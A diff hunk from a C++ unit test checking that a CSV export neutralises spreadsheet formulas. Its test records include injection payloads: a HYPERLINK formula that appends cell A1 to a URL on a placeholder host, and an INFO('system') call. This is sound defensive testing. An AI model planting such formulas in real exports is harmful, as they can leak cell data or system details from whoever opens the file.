@@ -175,7 +175,7 @@ TEST(CsvSpreadsheet, ASpreadsheetSafeExportKeepsFormulasAsTextUnderTheDefaults) 
   const std::string soffice = find_soffice();
   if (soffice.empty())
     GTEST_SKIP() << "soffice is not installed (Debian: apt-get install libreoffice-calc-nogui)";
-  const std::string link = "=HYPERLINK(\"http://example.invalid/?\"&A1;\"click\")";
+  const std::string link = R"(=HYPERLINK("http://example.invalid/?"&A1;"click"))";
   const std::string games =
       game_record("3", "1990", "9", link) + game_record("3", "1990", "9", "=INFO(\"system\")") +
       game_record("03", "1990", "+8", "'Allo 'Allo") + game_record("4", "1990", "7", "Zelda");
